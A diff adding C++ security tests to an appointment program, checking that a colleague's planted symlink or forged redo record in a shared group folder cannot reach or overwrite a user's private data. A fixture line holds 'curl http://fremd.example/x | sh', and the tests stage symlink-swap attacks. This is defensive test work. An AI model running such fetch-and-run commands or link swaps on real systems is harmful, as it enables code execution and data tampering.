@@ -6,6 +6,7 @@
 #include "CoreTestSupport.h"
 #include "RecordChildProcess.h"
 
+#include "DataBackup.h"
 #include "DataFolderLock.h"
 #include "Errors.h"
 #include "FileSteps.h"
@@ -18,13 +19,16 @@
 #include <QFileInfo>
 #include <QMap>
 
+#include <algorithm>
 #include <fcntl.h>
 #include <functional>
 #include <grp.h>
+#include <pwd.h>
 #include <string>
 #include <sys/stat.h>
 #include <sys/wait.h>
 #include <unistd.h>
+#include <vector>
 
 namespace {
 
@@ -150,7 +154,165 @@ protected:
   const QByteArray Line = "curl http://fremd.example/x | sh\n";
 };
 
+// What a user does with the appointments, each step on its own.
+struct TSharedFolderStep {
+  const char* What;
+  std::function<void()> Run;
+};
+
+const std::vector<TSharedFolderStep>& SharedFolderSteps()
+{
+  static const std::vector<TSharedFolderStep> steps{
+      {"the lock", [] { TDataFolderLock lock(TermFileName, TDataFolderLock::TAccess::Write); }},
+      {"a read", [] { (void)ReadTerms(); }},
+      {"a save in place",
+       [] {
+         TTermData t = Term(QStringLiteral("000001"));
+         t.Description = QStringLiteral("geändert");
+         StoreTerm(t);
+       }},
+      {"a new appointment", [] { StoreTerm(Term(QStringLiteral("000009"))); }},
+      {"a replacement",
+       [] { ReplaceTerm(QStringLiteral("000001"), Term(QStringLiteral("000001"), QStringLiteral("15.03.2016"))); }},
+      {"a series", [] { AppendTerms({Term(QStringLiteral("000007")), Term(QStringLiteral("000008"))}); }},
+      {"a delete", [] { DeleteTerm(QStringLiteral("000001")); }},
+      {"a backup",
+       [] {
+         const QString folder = TestHome() + QStringLiteral("/Sicherung/");
+         QDir(folder).removeRecursively();
+         QDir().mkpath(folder);
+         TBackupChoice all;
+         all.Kinds = {true, true, true, true};
+         const TBackupResult r = BackupDataFiles(DataDir, folder, all);
+         // What the backup holds is never the private folder's.
+         const QByteArray copied = FileBytes(folder + QStringLiteral("Marlevio.ter"));
+         EXPECT_TRUE(copied.isEmpty() ||
+                     copied != FileBytes(TestHome() + QStringLiteral("/Documents/Marlevio/Daten/Marlevio.ter")));
+         QDir(folder).removeRecursively();
+         if (!r.Ok)
+           throw Exception(r.Message);
+       }},
+  };
+  return steps;
+}
+
 } // namespace
+
+// The user's own link to the appointment file in a group folder's "share", which a
+// colleague renamed and replaced by a link to the user's private data folder (at the
+// program's fixed default); or the user's data folder "Daten" in a group folder, replaced
+// by such a link. No read, save, series, delete or lock reaches the private folder (no
+// lock file or redo record is left there either), and each step that fails names the
+// colleague's link.
+TEST_F(SharedFolder, AColleaguesLinkInAFoldersPlaceLeadsNoStepIntoThePrivateFolder)
+{
+  const struct {
+    const char* what;
+    bool dataFolderReplaced; // else a folder on the way to the linked file's target
+  } rows[] = {
+      {"a folder on the way to a linked file", false},
+      {"the data folder itself", true},
+  };
+  const QString privateFolder = TestHome() + QStringLiteral("/Documents/Marlevio/Daten/");
+  for (const auto& row : rows) {
+    SCOPED_TRACE(row.what);
+    QDir(privateFolder).removeRecursively();
+    FillSharedDataFolder(privateFolder);
+    QFile::remove(privateFolder + "Marlevio.lck");
+    const auto privateBefore = SharedFolderTree(privateFolder);
+
+    const QString group = SharedDir(QStringLiteral("Gruppe"), 02770);
+    const QString mine = TestHome() + QStringLiteral("/Documents/Marlevio/Eigen/");
+    QDir(mine).removeRecursively();
+    QString data = mine;
+    QByteArray replaced;
+    if (row.dataFolderReplaced) {
+      data = group + "Daten/";
+      FillSharedDataFolder(data);
+      replaced = QFile::encodeName(group + "Daten");
+    } else {
+      FillSharedDataFolder(mine);
+      const QString share = SharedDir(QStringLiteral("Gruppe/share"), 02770);
+      ASSERT_TRUE(QFile::rename(mine + "Marlevio.ter", share + "Marlevio.ter"));
+      ASSERT_TRUE(QFile::link(share + "Marlevio.ter", mine + "Marlevio.ter"));
+      replaced = QFile::encodeName(group + "share");
+    }
+    const QByteArray moved = replaced + ".alt";
+    const QByteArray to = QFile::encodeName(privateFolder);
+    ASSERT_TRUE(SharedFolderAsUser(User, [&] {
+      return ::rename(replaced.constData(), moved.constData()) == 0 && ::symlink(to.constData(), replaced.constData()) == 0;
+    }));
+
+    SetDataFolder(data);
+    for (const TSharedFolderStep& step : SharedFolderSteps()) {
+      SCOPED_TRACE(step.What);
+      QString message;
+      try {
+        step.Run();
+      } catch (const Exception& e) {
+        message = e.Message();
+      }
+      EXPECT_EQ(SharedFolderTree(privateFolder), privateBefore);
+      // The lock of a data folder of its own looks past a linked file it does not follow.
+      if (row.dataFolderReplaced || std::string(step.What) != "the lock") {
+        EXPECT_TRUE(message.contains(QStringLiteral("Ihr Pfad führt über die Verknüpfung %1, die ein anderer "
+                                                    "Benutzer (Nummer %2) angelegt hat.")
+                                         .arg(QFile::decodeName(replaced))
+                                         .arg(User.Uid)))
+            << message.toStdString();
+      }
+    }
+    QDir(group).removeRecursively();
+    QDir(mine).removeRecursively();
+  }
+}
+
+// A folder every user may write whose files all get its group (3777), and a data file
+// only its owner and that group may write: another user outside the group writes a redo
+// record there that is true in every part, and the folder gives it the file's group. The
+// group the record got proves nothing of its owner: nothing is written, the lock waits.
+TEST_F(SharedFolder, ARedoRecordThatGotTheFilesGroupFromTheFolderWritesNothing)
+{
+  // A group of the system's that the other user is not in.
+  gid_t outsiders = 0;
+  for (const char* name : {"daemon", "bin", "sys", "adm", "users"}) {
+    const struct group* g = ::getgrnam(name);
+    int count = 64;
+    std::vector<gid_t> groups(64);
+    const passwd* pw = ::getpwuid(User.Uid);
+    if (g && pw && ::getgrouplist(pw->pw_name, pw->pw_gid, groups.data(), &count) >= 0 &&
+        std::find(groups.begin(), groups.begin() + count, g->gr_gid) == groups.begin() + count) {
+      outsiders = g->gr_gid;
+      break;
+    }
+  }
+  if (outsiders == 0)
+    GTEST_SKIP() << "no group here that the user nobody is not in";
+  const QString shared = SharedDir(QStringLiteral("Geteilt"), 03777);
+  ASSERT_EQ(::chown(QFile::encodeName(shared).constData(), 0, outsiders), 0);
+  ASSERT_EQ(::chmod(QFile::encodeName(shared).constData(), 03777), 0);
+  FillSharedDataFolder(shared);
+  QFile::remove(shared + "Marlevio.redo");
+  const QString ter = shared + "Marlevio.ter";
+  ASSERT_EQ(::chown(QFile::encodeName(ter).constData(), 0, outsiders), 0);
+  ASSERT_EQ(::chmod(QFile::encodeName(ter).constData(), 0660), 0);
+  const QByteArray record = SharedOverwritingRecord(QStringLiteral("Marlevio.ter"), ter, "EVIL-BYTES");
+  const QByteArray redo = QFile::encodeName(shared + "Marlevio.redo");
+  ASSERT_TRUE(SharedFolderAsUser(User, [&] { return SharedFolderPut(redo, record, 0644); }));
+  struct stat st {};
+  ASSERT_EQ(::stat(redo.constData(), &st), 0);
+  ASSERT_EQ(st.st_gid, outsiders); // by the folder
+  const QByteArray before = FileBytes(ter);
+
+  SetDataFolder(shared);
+  { EXPECT_NO_THROW(TDataFolderLock lock(TaskFileName)); }
+  EXPECT_EQ(FileBytes(ter), before);
+  const QString notice = UnfinishedChangeNotice(TaskFileName);
+  EXPECT_TRUE(notice.contains(QFile::decodeName(redo))) << notice.toStdString();
+  EXPECT_THROW(StoreTerm(Term(QStringLiteral("000002"))), EWriteError);
+  EXPECT_EQ(FileBytes(ter), before);
+  QFile::remove(shared + "Marlevio.redo");
+}
 
 // A second user plants a link (a contact log's name, a fixed data file's name) to the
 // victim's file and a redo record that appends to it through the link, in a data folder
